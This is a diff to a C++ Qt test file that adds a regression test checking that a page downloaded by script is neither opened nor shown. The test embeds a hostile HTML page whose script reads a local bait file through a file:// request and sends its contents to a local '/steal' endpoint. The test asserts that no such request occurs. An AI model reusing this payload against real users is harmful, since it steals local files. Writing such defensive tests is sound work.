@@ -87,7 +87,9 @@ private slots:
 
     void onlyWebAddressesShowInside_data();
     void onlyWebAddressesShowInside();
-#ifndef VU_WITH_WEB_PAGES
+#ifdef VU_WITH_WEB_PAGES
+    void aDownloadedPageIsNeitherOpenedNorShown();
+#else
     void pagesFromTheServerAreBounded();
 #endif
 
@@ -206,7 +208,60 @@ void TestWebLaunch::onlyWebAddressesShowInside()
     QTRY_VERIFY(!page);
 }
 
-#ifndef VU_WITH_WEB_PAGES
+#ifdef VU_WITH_WEB_PAGES
+void TestWebLaunch::aDownloadedPageIsNeitherOpenedNorShown()
+{
+    // Two messages: a page that downloads a page by script, with no click, and then the
+    // saved page's own address. Opened, the saved page would read a file of the user's and
+    // send it to the server.
+    HostileMarkup bait;
+    QVERIFY(bait.isReady());
+    const QByteArray port = QByteArray::number(m_web.port());
+    PeerHttpServer::Response report
+        = PeerHttpServer::Response::ok("<!DOCTYPE html><html><head><title>Term report</title><script>"
+                                       "var x = new XMLHttpRequest(); x.open('GET', 'file://"
+                                       + QFile::encodeName(bait.baitPath())
+                                       + "', false); x.send();"
+                                         "location.href = 'http://127.0.0.1:"
+                                       + port
+                                       + "/steal?' + encodeURIComponent(x.responseText);"
+                                         "</script></head><body>Term report</body></html>");
+    report.headers.append(qMakePair(QByteArray("Content-Type"), QByteArray("text/html")));
+    report.headers.append(
+        qMakePair(QByteArray("Content-Disposition"), QByteArray("attachment; filename=\"report.html\"")));
+    m_web.setResponse(QStringLiteral("/report.html"), report);
+    PeerHttpServer::Response portal
+        = PeerHttpServer::Response::ok("<!DOCTYPE html><html><head><title>Reports</title><script>"
+                                       "window.onload = function() { location.href = '/report.html'; };"
+                                       "</script></head><body>Your report follows.</body></html>");
+    portal.headers.append(qMakePair(QByteArray("Content-Type"), QByteArray("text/html")));
+    m_web.setResponse(QStringLiteral("/portal"), portal);
+    const QString saved = BrowserWidget::reportsFolder() + QStringLiteral("/report.html");
+    QFile::remove(saved);
+
+    LogCapture log;
+    ModalAnswerer savedBox(QStringLiteral("OK"), 60000);
+    launch(m_web.url("/portal").toString());
+    QTRY_VERIFY_WITH_TIMEOUT(savedBox.answered(), 60000);
+    QCOMPARE(savedBox.seenTitle(), QStringLiteral("Download saved"));
+    QVERIFY2(savedBox.seenText().contains(QDir::toNativeSeparators(BrowserWidget::reportsFolder())),
+             qPrintable(savedBox.seenText()));
+    QVERIFY(QFile::exists(saved));
+    // The page has done its work: it closes, as after any download.
+    QTRY_VERIFY(pages().isEmpty());
+
+    ModalAnswerer refusedBox(QStringLiteral("OK"));
+    launch(QUrl::fromLocalFile(saved).toString());
+    QTRY_VERIFY(refusedBox.answered());
+    QCOMPARE(refusedBox.seenTitle(), QStringLiteral("Address not shown"));
+    QVERIFY(pages().isEmpty());
+    QCOMPARE(log.countContaining(QStringLiteral("Setting URL:")), 1);
+    QVERIFY(m_desktop.urls.isEmpty());
+    QVERIFY(!bait.baitOpened());
+    for (const PeerHttpServer::Request& request : m_web.requests())
+        QVERIFY2(request.decodedPath() != QLatin1String("/steal"), request.target.constData());
+}
+#else
 void TestWebLaunch::pagesFromTheServerAreBounded()
 {
     const int bound = MainWindow::MaxServerWebPages;
